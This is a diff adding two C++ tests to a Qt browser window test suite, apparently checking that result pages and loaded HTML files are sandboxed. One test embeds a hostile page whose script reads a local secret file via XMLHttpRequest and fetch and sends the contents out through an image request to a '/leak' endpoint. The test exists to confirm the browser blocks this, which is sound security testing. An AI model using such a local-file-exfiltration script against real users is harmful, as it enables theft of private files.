@@ -871,6 +871,75 @@ TEST_F(BrowserWindow, FindDialogSearchesThePageByCaseAndDirection) {
   EXPECT_TRUE(findNext({1, 1}));
 }
 
+// A hostile page, shown as a result or opened by Load HTML, reads no local file and sends nothing out.
+TEST_F(BrowserWindow, PagesReadNoLocalFileAndSendNothingOut) {
+  const fs::path folder = test::MakeTempDir("hostile");
+  const fs::path secret = folder / "secret.txt";
+  test::WriteFileBytes(secret, "top secret");
+  const std::string target = QUrl::fromLocalFile(QString::fromStdString(secret.string())).toString().toStdString();
+  const std::string page =
+      "<html><body><div id='xhr'>waiting</div><div id='fetch'>waiting</div><script>"
+      "function send(d){var i=new Image();i.src='" + Server.Base() + "/leak?data='+encodeURIComponent(d);}"
+      "function show(id,t){document.getElementById(id).textContent=id+':'+t;send(t);}"
+      "try{var x=new XMLHttpRequest();x.open('GET','" + target + "');"
+      "x.onload=function(){show('xhr','read '+x.responseText);};x.onerror=function(){show('xhr','failed');};"
+      "x.send();}catch(e){show('xhr','failed');}"
+      "fetch('" + target + "').then(function(r){return r.text();}).then(function(t){show('fetch','read '+t);},"
+      "function(){show('fetch','failed');});"
+      "</script></body></html>";
+  test::WriteFileBytes(folder / "hostile.html", page);
+  const auto leaks = [&] {
+    int n = 0;
+    for (const auto& r : Server.Requests) n += r.find("/leak") != std::string::npos;
+    return n;
+  };
+  for (const bool result : {true, false}) {
+    SCOPED_TRACE(result ? "result page" : "Load HTML");
+    TKestBrowserFrm* w = CreateBrowserWindow(result ? bmResults : bmWebWindow, nullptr, false);
+    if (result) {
+      w->LoadHtml(page);
+    } else {
+      w->OpenFileChooser = [&] { return (folder / "hostile.html").string(); };
+      w->actLoadHTMLExecute();
+    }
+    ASSERT_TRUE(PageShows(w, "xhr:") && PageShows(w, "fetch:")) << Text(w->CurrentPage()).toStdString();
+    const QString shown = Text(w->CurrentPage());
+    EXPECT_FALSE(shown.contains("top secret")) << shown.toStdString();
+    EXPECT_TRUE(shown.contains("xhr:failed") && shown.contains("fetch:failed")) << shown.toStdString();
+    // Nothing to wait for when the image is refused: a bounded wait for a request that must not come.
+    EXPECT_FALSE(test::PumpUntil([&] { return leaks() > 0; }, 1000));
+  }
+}
+
+// A link on a result page opens in the system's browser, never in the program.
+TEST_F(BrowserWindow, ResultPageLinksGoToTheSystemBrowser) {
+  const std::string page =
+      "<html><body><p>the result</p><a id='l' href='" + Server.Base() +
+      "/elsewhere' style='display:block;width:300px;height:60px'>more</a>"
+      "<a id='b' href='" + Server.Base() + "/blank' target='_blank' "
+      "style='display:block;width:300px;height:60px'>new</a></body></html>";
+  TKestBrowserFrm* w = CreateBrowserWindow(bmResults, nullptr, false);
+  std::vector<std::string> opened;
+  w->ExternalOpener = [&](const std::string& url) {
+    opened.push_back(url);
+    return true;
+  };
+  w->resize(900, 600);
+  w->LoadHtml(page);
+  ASSERT_TRUE(PageShows(w, "the result"));
+  ASSERT_TRUE(QTest::qWaitForWindowExposed(w));
+  const int tabs = w->Panel()->TabCount();
+  for (const char* id : {"l", "b"}) {
+    const std::size_t before = opened.size();
+    ClickElement(w->Panel()->CurrentTab()->Browser(), id);
+    ASSERT_TRUE(test::PumpUntil([&] { return opened.size() > before; })) << id;
+  }
+  EXPECT_EQ(opened, (std::vector<std::string>{Server.Base() + "/elsewhere", Server.Base() + "/blank"}));
+  EXPECT_EQ(w->Panel()->TabCount(), tabs);
+  EXPECT_TRUE(Text(w->CurrentPage()).contains("the result"));
+  EXPECT_EQ(Server.Count("/elsewhere") + Server.Count("/blank"), 0);
+}
+
 TEST_F(BrowserWindow, DeveloperMenuIsHiddenAndLoadHtmlOpensAFileInANewTab) {
   TKestBrowserFrm* w = CreateBrowserWindow(bmWebWindow, nullptr, false);
   QMenu* developer = w->findChild<QMenu*>("DeveloperMenu");
